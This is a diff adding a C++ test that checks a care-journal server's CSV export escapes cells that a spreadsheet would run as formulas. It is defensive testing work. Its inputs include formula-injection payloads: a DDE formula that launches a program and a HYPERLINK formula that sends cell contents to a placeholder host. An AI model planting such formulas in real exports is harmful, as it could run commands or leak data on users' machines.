@@ -238,6 +238,47 @@ TEST_P(JournalEndToEnd, ShowsTheJournalPageAndCsvWithFilters) {
     EXPECT_EQ(csv.bytes.find("\r\nf3,"), std::string::npos);
 }
 
+// A spreadsheet program opening carelog.csv runs a cell that begins with = + - or @ (a tab
+// or a carriage return before them included) as a formula: a comment typed on any machine of
+// the ward could then fetch addresses or start programs on the office's computer.
+TEST_P(JournalEndToEnd, CsvCellsAFormulaCouldHideInShowAsText) {
+    auto server = StartServer();
+    const std::pair<const char*, const char*> cases[] = {
+        // the comment as sent, its cell in the CSV
+        {"%3D1%2B2", "'=1+2,"},
+        {"%3DHYPERLINK(%22http://x/%3F%22%26A1)", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\","},
+        {"%3Dcmd|%27+/C+calc%27!A0", "'=cmd|' /C calc'!A0,"},
+        {"%2B1%2B1", "'+1+1,"},
+        {"-2%2B3", "'-2+3,"},
+        {"%40SUM(A1)", "'@SUM(A1),"},
+        {"%09%3D1", "'\t=1,"},
+        {"%0D%3D1", "\"'\r=1\","},
+        // plain numbers and texts stay as they are
+        {"-12.5", ",-12.5,"},
+        {"%2B3", ",+3,"},
+        {"a%3Db", ",a=b,"},
+        {"+%3D1", ", =1,"},
+    };
+    int n = 0;
+    for (const auto& [comment, cell] : cases) {
+        const std::string tid = "x" + std::to_string(++n);
+        ASSERT_TRUE(Says(server->Request(Get("/tx.asp?tid=" + tid +
+                                             "&By=JD1&For=2011&Svc=Comment&cmt=" + comment)),
+                         kRecorded))
+            << comment;
+        const Reply csv = server->Request(Get("/carelog.csv"));
+        const size_t row = csv.bytes.find("\r\n" + tid + ",");
+        ASSERT_NE(row, std::string::npos) << csv.bytes;
+        const std::string line = csv.bytes.substr(row, csv.bytes.find("\r\nx", row + 2) - row);
+        EXPECT_NE(line.find(cell), std::string::npos) << comment << " in " << line;
+    }
+    // The codes are the nurse's own typing too.
+    ASSERT_TRUE(Says(server->Request(Get("/tx.asp?tid=codes&By=%3D1&For=%40A1")), kRecorded));
+    const Reply csv = server->Request(Get("/carelog.csv?by=%3D1"));
+    EXPECT_NE(csv.bytes.find("\r\ncodes,"), std::string::npos) << csv.bytes;
+    EXPECT_NE(csv.bytes.find(",'=1,'@A1,"), std::string::npos) << csv.bytes;
+}
+
 TEST_P(JournalEndToEnd, AnswersBadInputNotRecordedAndRecordsNothing) {
     auto server = StartServer();
     const std::string query = "&By=JD1&For=2011";
